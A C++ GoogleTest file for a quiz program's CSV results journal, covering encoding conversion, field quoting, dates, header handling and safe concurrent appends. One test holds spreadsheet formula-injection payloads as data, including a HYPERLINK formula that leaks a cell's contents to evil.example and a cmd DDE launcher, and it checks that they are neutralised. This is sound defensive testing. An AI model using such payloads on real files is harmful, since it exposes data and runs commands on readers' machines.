#include "tester/results_journal.h"

#include <gtest/gtest.h>
#include <signal.h>
#include <stdlib.h>
#include <sys/resource.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <set>
#include <sstream>
#include <string>
#include <vector>

namespace kvelta {
namespace {

namespace fs = std::filesystem;

// Windows-1251 input and the UTF-8 it must become, both spelled out so the
// test does not trust the converter.
const std::string IvanCp1251 = "\xC8\xE2\xE0\xED";  // «Иван»
const std::string IvanUtf8 = "\xD0\x98\xD0\xB2\xD0\xB0\xD0\xBD";
const std::string YoCp1251 = "\xA8\xEB\xEA\xE0";  // «Ёлка»
const std::string YoUtf8 = "\xD0\x81\xD0\xBB\xD0\xBA\xD0\xB0";
const std::string Bom = "\xEF\xBB\xBF";
const std::string HeaderRow =
    "\"Дата и время\";\"Пакет\";\"Тема\";\"Имя\";\"Фамилия\";\"Вопросов\";"
    "\"Верных ответов\";\"Баллов\";\"Оценка\";\"Неверные ответы\";\"Завершение\";\"Минут\";"
    "\"Задано\";\"Заданные вопросы\"\r\n";

TJournalRow Row() {
    TJournalRow row;
    row.When.tm_year = 2026 - 1900;
    row.When.tm_mon = 11;
    row.When.tm_mday = 15;
    row.When.tm_hour = 19;
    row.When.tm_min = 5;
    row.When.tm_sec = 26;
    row.UtcOffset = 3 * 3600;
    row.Title = "\xC3\xE5\xEE\xE3\xF0\xE0\xF4\xE8\xFF";  // «География»
    row.Theme = YoCp1251;
    row.FirstName = IvanCp1251;
    row.LastName = "\xCF\xE5\xF2\xF0\xEE\xE2";  // «Петров»
    row.Questions = 10;
    row.RightCount = 8;
    row.Score.Add(7.5f);
    row.Grade = "4";
    row.WrongAnswers = " 2 5";
    row.End = TTestEnd::AllAnswered;
    row.ElapsedSeconds = 330;
    row.Asked = {0, 1, 2, 3, 4, 5, 6, 7, 8, 9};
    return row;
}

std::string ReadAll(const fs::path& file) {
    std::ifstream in(file, std::ios::binary);
    std::ostringstream bytes;
    bytes << in.rdbuf();
    return bytes.str();
}

// The rows of a journal after its BOM and header, without their CR LF.
std::vector<std::string> RowsAfterHeader(const std::string& journal) {
    std::vector<std::string> rows;
    std::size_t pos = Bom.size() + HeaderRow.size();
    while (pos < journal.size()) {
        const std::size_t end = journal.find("\r\n", pos);
        if (end == std::string::npos) {
            rows.push_back(journal.substr(pos) + "<no line end>");
            break;
        }
        rows.push_back(journal.substr(pos, end - pos));
        pos = end + 2;
    }
    return rows;
}

TEST(ResultsJournal, HeaderAndOneRowExactly) {
    EXPECT_EQ(JournalHeader(), Bom + HeaderRow);
    EXPECT_EQ(BuildJournalRow(Row()),
              "\"2026-12-15T19:05:26+03:00\";\"География\";\"" + YoUtf8 + "\";\"" + IvanUtf8 +
                  "\";\"Петров\";\"10\";\"8\";\"7.5\";\"4\";\"2 5\";\"все вопросы\";\"6\";"
                  "\"10\";\"1 2 3 4 5 6 7 8 9 10\"\r\n");

    // Ended by the time limit in random order: three of ten asked, in the order asked.
    TJournalRow timeLimit = Row();
    timeLimit.End = TTestEnd::TimeLimit;
    timeLimit.WrongAnswers.clear();
    timeLimit.Asked = {6, 0, 3};
    EXPECT_TRUE(BuildJournalRow(timeLimit).ends_with(
        ";\"10\";\"8\";\"7.5\";\"4\";\"\";\"истекло время\";\"6\";\"3\";\"7 1 4\"\r\n"))
        << BuildJournalRow(timeLimit);

    // Weights summed as typed: no float noise in the journal either.
    TJournalRow tenths = Row();
    tenths.Score = {};
    for (float weight : {1.0f, 0.1f, 0.1f, 0.1f, 1.0f, 1.0f}) tenths.Score.Add(weight);
    EXPECT_NE(BuildJournalRow(tenths).find(";\"3.3\";"), std::string::npos)
        << BuildJournalRow(tenths);
}

TEST(ResultsJournal, QuotesAndLineBreaksStayInsideTheirField) {
    struct TCase {
        std::string Title;
        std::string Field;
    };
    const TCase cases[] = {
        {"a;b", "\"a;b\""},
        {"\"Quoted\" title", "\"\"\"Quoted\"\" title\""},
        {"two\r\nlines\nand\ttab\x7F", "\"two  lines and tab \""},
        {"\"", "\"\"\"\""},
        {"", "\"\""},
        // 0x98 is the only Windows-1251 byte that becomes a control character.
        {"x\x98y", "\"x y\""},
    };
    for (const TCase& c : cases) {
        TJournalRow row = Row();
        row.Title = c.Title;
        row.LastName = c.Title;
        const std::string line = BuildJournalRow(row);
        EXPECT_NE(line.find(";" + c.Field + ";\"" + YoUtf8 + "\";"), std::string::npos) << line;
        EXPECT_NE(line.find(";" + c.Field + ";\"10\";"), std::string::npos) << line;
        EXPECT_EQ(line.find('\n'), line.size() - 1) << line;
        EXPECT_EQ(line.find('\r'), line.size() - 2) << line;
    }
}

// A login or a title a spreadsheet would run as a formula stays text, and
// the journal's own reader gets back exactly what was typed.
TEST(ResultsJournal, TextsThatLookLikeFormulasStayText) {
    struct TCase {
        std::string Typed;
        std::string Written;
    };
    const TCase cases[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&D2;\"click\")",
         "'=HYPERLINK(\"http://evil.example/?\"&D2;\"click\")"},
        {"+7 999", "'+7 999"},
        {"-1+cmd|' /C calc'!A0", "'-1+cmd|' /C calc'!A0"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},
        {"\r=1", "'\r=1"},
        // An apostrophe the reader would take off is doubled; any other stays.
        {"'=1", "''=1"},
        {"''", "'''"},
        {"'Ann", "'Ann"},
        {"'", "'"},
        {"a=b", "a=b"},
        {" =1", " =1"},
        {"", ""},
    };
    for (const TCase& c : cases) {
        EXPECT_EQ(JournalField(c.Typed), c.Written) << c.Typed;
        EXPECT_EQ(JournalText(JournalField(c.Typed)), c.Typed) << c.Typed;
    }
    // Fields written before the apostrophe came in read as they are.
    EXPECT_EQ(JournalText("'Ann"), "'Ann");

    TJournalRow row = Row();
    row.FirstName = "=1+1";
    row.LastName = "@x";
    row.Title = "-";
    row.Score = {};
    row.Score.Add(-1.5f);  // negative weights: a number, not a formula
    EXPECT_EQ(
        BuildJournalRow(row, TJournalLayout::Twelve),
        "\"2026-12-15T19:05:26+03:00\";\"'-\";\"" + YoUtf8 +
            "\";\"'=1+1\";\"'@x\";\"10\";\"8\";\"-1.5\";\"4\";\"2 5\";\"все вопросы\";\"6\"\r\n");
}

TEST(ResultsJournal, NumbersDatesAndMinutes) {
    const std::pair<double, const char*> numbers[] = {
        {7, "7"},
        {7.5, "7.5"},
        {0, "0"},
        {-1.25, "-1.25"},
        {static_cast<double>(0.1f), "0.10000000149011612"},  // a float weight widened
        {1e20, "100000000000000000000"},                     // never an exponent
    };
    for (const auto& [value, text] : numbers) EXPECT_EQ(JournalNumber(value), text) << value;

    const std::pair<std::int64_t, std::int64_t> minutes[] = {
        {0, 0}, {1, 1}, {30, 1}, {59, 1}, {60, 1}, {61, 2}, {300, 5}, {3601, 61}, {-30, 0},
    };
    for (const auto& [seconds, expected] : minutes)
        EXPECT_EQ(JournalMinutes(seconds), expected) << seconds << " s";

    std::tm when{};
    when.tm_year = 2024 - 1900;
    when.tm_mon = 0;
    when.tm_mday = 2;
    when.tm_hour = 3;
    when.tm_min = 4;
    when.tm_sec = 5;
    const std::pair<std::int32_t, const char*> offsets[] = {
        {0, "2024-01-02T03:04:05+00:00"},
        {3 * 3600, "2024-01-02T03:04:05+03:00"},
        {-(5 * 3600 + 30 * 60), "2024-01-02T03:04:05-05:30"},
        {5 * 3600 + 45 * 60, "2024-01-02T03:04:05+05:45"},
    };
    for (const auto& [offset, text] : offsets) EXPECT_EQ(JournalDateTime(when, offset), text);
}

class ResultsJournalFileTest : public ::testing::Test {
protected:
    void SetUp() override {
        std::string pattern = (fs::temp_directory_path() / "kvelta-journal-XXXXXX").string();
        ASSERT_NE(mkdtemp(pattern.data()), nullptr);
        dir_ = pattern;
        file_ = dir_ / JournalFileName;
    }
    void TearDown() override { fs::remove_all(dir_); }
    fs::path dir_;
    fs::path file_;
};

TEST_F(ResultsJournalFileTest, HeaderOnlyWhenTheFileIsNewOrEmpty) {
    TJournalRow second = Row();
    second.Grade = "2";
    ASSERT_TRUE(AppendJournalRow(file_, Row()));
    ASSERT_TRUE(AppendJournalRow(file_, second));
    EXPECT_EQ(ReadAll(file_), JournalHeader() + BuildJournalRow(Row()) + BuildJournalRow(second));

    // An empty file left by someone gets the header; a file with rows does not.
    const fs::path empty = dir_ / "empty.csv";
    { std::ofstream(empty, std::ios::binary); }
    ASSERT_TRUE(AppendJournalRow(empty, Row()));
    EXPECT_EQ(ReadAll(empty), JournalHeader() + BuildJournalRow(Row()));

    const fs::path earlier = dir_ / "earlier.csv";
    { std::ofstream(earlier, std::ios::binary) << "earlier row\r\n"; }
    ASSERT_TRUE(AppendJournalRow(earlier, Row()));
    EXPECT_EQ(ReadAll(earlier), "earlier row\r\n" + BuildJournalRow(Row()));
}

// A journal begun before the asked columns keeps its twelve, so every row of
// it still matches its header.
TEST_F(ResultsJournalFileTest, AJournalOfTwelveColumnsGetsRowsOfTwelve) {
    const std::string twelve =
        "\xEF\xBB\xBF\"Дата и время\";\"Пакет\";\"Тема\";\"Имя\";\"Фамилия\";\"Вопросов\";"
        "\"Верных ответов\";\"Баллов\";\"Оценка\";\"Неверные ответы\";\"Завершение\";\"Минут\""
        "\r\n";
    const std::string earlierRow =
        "\"2026-12-14T10:00:00+03:00\";\"a\";\"b\";\"c\";\"d\";\"10\";\"8\";\"8\";\"4\";"
        "\"\";\"все вопросы\";\"5\"\r\n";
    { std::ofstream(file_, std::ios::binary) << twelve << earlierRow; }
    ASSERT_TRUE(AppendJournalRow(file_, Row()));
    const std::string row = BuildJournalRow(Row(), TJournalLayout::Twelve);
    EXPECT_TRUE(row.ends_with(";\"все вопросы\";\"6\"\r\n")) << row;
    EXPECT_EQ(ReadAll(file_), twelve + earlierRow + row);
}

// The row of an attempt the program left unfinished is looked for before it
// is written again: the same moment in another time zone, package, student
// and ending is the same row; anything else differing is another one.
TEST_F(ResultsJournalFileTest, ARowOfAClosedProgramIsFoundByItsMomentAndStudent) {
    TJournalRow closed = Row();
    closed.End = TTestEnd::ProgramClosed;
    closed.Grade.clear();
    closed.EndNote = "окно теста теряло фокус: 19:01:00";
    EXPECT_FALSE(JournalHasRow(file_, closed));  // no journal yet
    ASSERT_TRUE(AppendJournalRow(file_, Row()));
    EXPECT_FALSE(JournalHasRow(file_, closed));  // the finished row is another ending
    ASSERT_TRUE(AppendJournalRow(file_, closed));
    const std::string text = ReadAll(file_);
    // Grade, wrong answers, ending.
    EXPECT_NE(text.find(";\"\";\"2 5\";\"программа закрыта; окно теста теряло фокус: 19:01:00\";"),
              std::string::npos)
        << text;

    TJournalRow again = closed;
    again.EndNote.clear();    // found at the next start, without the times
    again.When.tm_hour -= 3;  // the same moment, written in UTC
    again.UtcOffset = 0;
    EXPECT_TRUE(JournalHasRow(file_, again));

    struct TCase {
        const char* what;
        std::function<void(TJournalRow&)> change;
    } const others[] = {
        {"a second later", [](TJournalRow& r) { r.When.tm_sec += 1; }},
        {"another student", [](TJournalRow& r) { r.FirstName = YoCp1251; }},
        {"another package", [](TJournalRow& r) { r.Title = "x"; }},
        {"interrupted by the teacher", [](TJournalRow& r) { r.End = TTestEnd::Interrupted; }},
    };
    for (const TCase& other : others) {
        TJournalRow row = closed;
        other.change(row);
        EXPECT_FALSE(JournalHasRow(file_, row)) << other.what;
    }
}

TEST_F(ResultsJournalFileTest, UnwritableJournalIsSkippedSilently) {
    const fs::path notADirectory = dir_ / "file";
    { std::ofstream(notADirectory) << "x"; }
    EXPECT_FALSE(AppendJournalRow(notADirectory / JournalFileName, Row()));
    EXPECT_FALSE(AppendJournalRow(dir_, Row()));  // a directory, not a file
    EXPECT_EQ(ReadAll(notADirectory), "x");
}

// A write cut short (full disk, file size limit) takes the partial row back
// out: the journal is left as it was.
TEST_F(ResultsJournalFileTest, ShortWriteLeavesNoHalfRow) {
    ASSERT_TRUE(AppendJournalRow(file_, Row()));
    const std::string before = ReadAll(file_);

    const pid_t child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
        signal(SIGXFSZ, SIG_IGN);
        const rlim_t limit = before.size() + 10;  // room for ten bytes of the row
        const rlimit rl{limit, limit};
        if (setrlimit(RLIMIT_FSIZE, &rl) != 0) _exit(2);
        _exit(AppendJournalRow(file_, Row()) ? 1 : 0);
    }
    int status = 0;
    ASSERT_EQ(waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), 0) << "the append did not report the failure";
    EXPECT_EQ(ReadAll(file_), before);
}

// Several processes create journals and append to them at once: each journal
// gets one header, at its start, and every row whole. Every process writes
// one row to each of many new files in turn, so each file's creation is a
// race of its own.
TEST_F(ResultsJournalFileTest, ConcurrentAppendsFromSeveralProcesses) {
    constexpr int Processes = 6;
    constexpr int Files = 400;
    const auto fileOf = [this](int index) {
        return dir_ / ("journal-" + std::to_string(index) + ".csv");
    };
    const auto rowOf = [](int process, int index) {
        TJournalRow row = Row();
        row.FirstName = IvanCp1251 + std::to_string(process);
        row.LastName = std::string(100 + index % 50 * 10, 'x');  // rows of different lengths
        row.ElapsedSeconds = index * 60;
        return row;
    };

    // All children wait on one pipe, so they start appending together.
    int gate[2];
    ASSERT_EQ(pipe(gate), 0);
    std::vector<pid_t> children;
    for (int p = 0; p < Processes; ++p) {
        const pid_t child = fork();
        ASSERT_GE(child, 0);
        if (child == 0) {
            close(gate[1]);
            char c;
            (void)!read(gate[0], &c, 1);
            bool ok = true;
            for (int i = 0; i < Files; ++i) ok = AppendJournalRow(fileOf(i), rowOf(p, i)) && ok;
            _exit(ok ? 0 : 1);
        }
        children.push_back(child);
    }
    close(gate[0]);
    close(gate[1]);  // opens the gate
    for (pid_t child : children) {
        int status = 0;
        ASSERT_EQ(waitpid(child, &status, 0), child);
        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    }

    int badFiles = 0;
    for (int i = 0; i < Files && badFiles < 3; ++i) {
        const std::string journal = ReadAll(fileOf(i));
        std::multiset<std::string> expected;
        for (int p = 0; p < Processes; ++p) {
            std::string line = BuildJournalRow(rowOf(p, i));
            expected.insert(line.substr(0, line.size() - 2));
        }
        const std::vector<std::string> rows = RowsAfterHeader(journal);
        const bool good = journal.starts_with(JournalHeader()) &&
                          journal.find(Bom, 1) == std::string::npos &&
                          journal.find(HeaderRow, Bom.size() + 1) == std::string::npos &&
                          std::multiset<std::string>(rows.begin(), rows.end()) == expected;
        if (!good) {
            ++badFiles;
            ADD_FAILURE() << "journal " << i << ":\n" << journal;
        }
    }
}

}  // namespace
}  // namespace kvelta
